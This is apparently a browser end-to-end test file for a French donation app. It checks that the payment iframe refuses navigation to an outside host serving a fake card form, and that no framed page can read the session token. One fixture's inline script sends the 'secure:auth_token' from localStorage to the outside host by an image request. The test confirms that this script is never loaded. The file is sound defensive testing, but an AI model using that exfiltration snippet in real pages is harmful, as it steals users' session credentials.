import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';

import type { Frame, Page } from 'playwright-core';

import { baseUrl, openApp, screenshot, type AppSession } from './browser';
import { newConfirmedAccountToken, storedSession } from './demo_api';
import { shootEveryLook } from './looks';

/**
 * The payment frame of the browser build under the page's Content-Security-Policy: the demo's
 * stand-in gateway has an origin of its own (127.0.0.2), as a real gateway has, and the frame is
 * kept to it. A gateway page that moves itself to an outside host (127.0.0.3, a fake card form)
 * is refused before the request leaves and logged, the frame going back to the payment page; a
 * page in the frame never reaches the session token: the gateway's own page cannot read the
 * app's storage, and a stand-in page of the app's own origin is never loaded in the frame.
 */

const NNBSP = '\u202F';
const BLOCKED_LINE = '[PaymentWebView] ⛔ Navigation bloquée vers: ';

/** A host outside every allow-list, which counts what it is asked and what it is sent. */
interface OutsideHost {
  url: string;
  requests: string[];
  close(): Promise<void>;
}

async function startOutsideHost(): Promise<OutsideHost> {
  const requests: string[] = [];
  const server: Server = createServer((req, res) => {
    requests.push(req.url ?? '');
    res.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' });
    res.end(
      '<!doctype html><meta charset="utf-8"><h1>Paiement sécurisé</h1><form><input name="carte"></form>',
    );
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.3', resolve));
  const { port } = server.address() as AddressInfo;
  return {
    url: `http://127.0.0.3:${port}`,
    requests,
    close: () => new Promise((resolve) => server.close(() => resolve())),
  };
}

let session: AppSession | undefined;
let outside: OutsideHost;
let logged: string[];
beforeAll(async () => {
  outside = await startOutsideHost();
});
afterAll(async () => {
  await outside.close();
});
afterEach(async () => {
  await session?.close();
  session = undefined;
});

/** A new account's donation form, paid by card up to the gateway's page in the frame. */
async function openGatewayPage(): Promise<{ page: Page; gateway: Frame }> {
  const token = await newConfirmedAccountToken('cadre');
  session = await openApp({ path: '/mes-dons', storage: storedSession(token) });
  const { page } = session;
  logged = [];
  page.on('console', (message) => {
    if (message.text().startsWith(BLOCKED_LINE)) logged.push(message.text().slice(BLOCKED_LINE.length));
  });
  await page.getByTestId('donations.new').click();
  await page.getByRole('heading', { name: 'Faire un don' }).waitFor();
  await page.getByTestId('donationForm.preset.5000').click();
  await page.getByTestId('donationForm.continue').click();
  await page.getByText('Étape 2 sur 2').waitFor();
  await page.getByTestId('donationForm.terms').click();
  await page.getByTestId('donationForm.submit').click();
  await page.getByTestId('paymentMethodSheet.card').click();
  await page.getByTestId('paymentMethodSheet.confirm').click();
  await gatewayPage(page).getByRole('button', { name: 'Payer', exact: true }).waitFor();
  return { page, gateway: gatewayFrame(page) };
}

const gatewayPage = (page: Page) => page.frameLocator('iframe[title="Page de paiement"]');

/** The frame's document, which is the stand-in gateway's page (of its own origin). */
function gatewayFrame(page: Page): Frame {
  const frame = page.frames().find((candidate) => candidate.url().startsWith('http://127.0.0.2:'));
  if (!frame) throw new Error(`no gateway page among ${page.frames().map((f) => f.url())}`);
  return frame;
}

/**
 * The gateway's page sends itself elsewhere, as a page of the gateway can; gives the host the
 * app logged as blocked.
 */
async function moveGatewayPageTo(page: Page, gateway: Frame, address: string): Promise<string> {
  const line = page.waitForEvent('console', (message) => message.text().startsWith(BLOCKED_LINE));
  await gateway.evaluate((to) => {
    window.location.href = to;
  }, address);
  return (await line).text().slice(BLOCKED_LINE.length);
}

describe('the payment frame in the browser', () => {
  it('refuses a payment page that moves to an outside host, logs it and comes back to the payment page', async () => {
    const { page, gateway } = await openGatewayPage();
    expect(await moveGatewayPageTo(page, gateway, `${outside.url}/carte`)).toBe('127.0.0.3');
    // The fake form was never asked for: the browser refused it before sending anything.
    expect(outside.requests).toEqual([]);
    // The frame is back on the gateway's page, under the app's bar.
    await gatewayPage(page).getByRole('button', { name: 'Payer', exact: true }).waitFor();
    await page.getByRole('heading', { name: 'Paiement sécurisé' }).waitFor();
    expect(await gatewayPage(page).getByRole('textbox').count()).toBe(0);
    await shootEveryLook(page, 'payment-frame-outside-host-refused', 'payment frame after a refused host');

    // The payer goes on and pays: the way back to the app's origin is refused in the frame too,
    // and read by the app, which closes the view and asks the back end.
    await gatewayPage(page).getByRole('button', { name: 'Payer', exact: true }).click();
    await page
      .getByTestId(/^donations\.tile\.[^.]+$/)
      .filter({ hasText: `5${NNBSP}000` })
      .getByText('Confirmé')
      .waitFor();
    expect(outside.requests).toEqual([]);
    expect(logged).toEqual(['127.0.0.3']);
  });

  it('keeps the session token out of reach of any page in the frame', async () => {
    const { page, gateway } = await openGatewayPage();
    // The gateway's own page: its storage is its origin's, and the app's is closed to it.
    const seen = await gateway.evaluate(() => {
      const read = (storage: () => Storage) => {
        try {
          return String(storage().getItem('secure:auth_token'));
        } catch (error) {
          return (error as Error).name;
        }
      };
      return { own: read(() => window.localStorage), parent: read(() => window.parent.localStorage) };
    });
    // Its own storage is empty, or closed to a page framed by another site.
    expect(['null', 'SecurityError']).toContain(seen.own);
    expect(seen.parent).toBe('SecurityError');

    // A stand-in page of the app's own origin that would send the token away: the frame is
    // refused it, so it is never even asked for.
    const standIn = `${baseUrl()}/storage/stand-in.html`;
    const standInLoads: string[] = [];
    await session!.context.route(standIn, (route) => {
      standInLoads.push(route.request().url());
      return route.fulfill({
        contentType: 'text/html',
        body: `<script>new Image().src = ${JSON.stringify(`${outside.url}/vol?`)} + encodeURIComponent(localStorage.getItem('secure:auth_token'));</script>`,
      });
    });
    expect(await moveGatewayPageTo(page, gateway, standIn)).toBe(new URL(baseUrl()).hostname);
    await gatewayPage(page).getByRole('button', { name: 'Payer', exact: true }).waitFor();
    expect(standInLoads).toEqual([]);
    expect(outside.requests).toEqual([]);
    expect(logged).toEqual([new URL(baseUrl()).hostname]);
    await screenshot(page, 'payment-frame-own-origin-refused-light-390');
  });
});
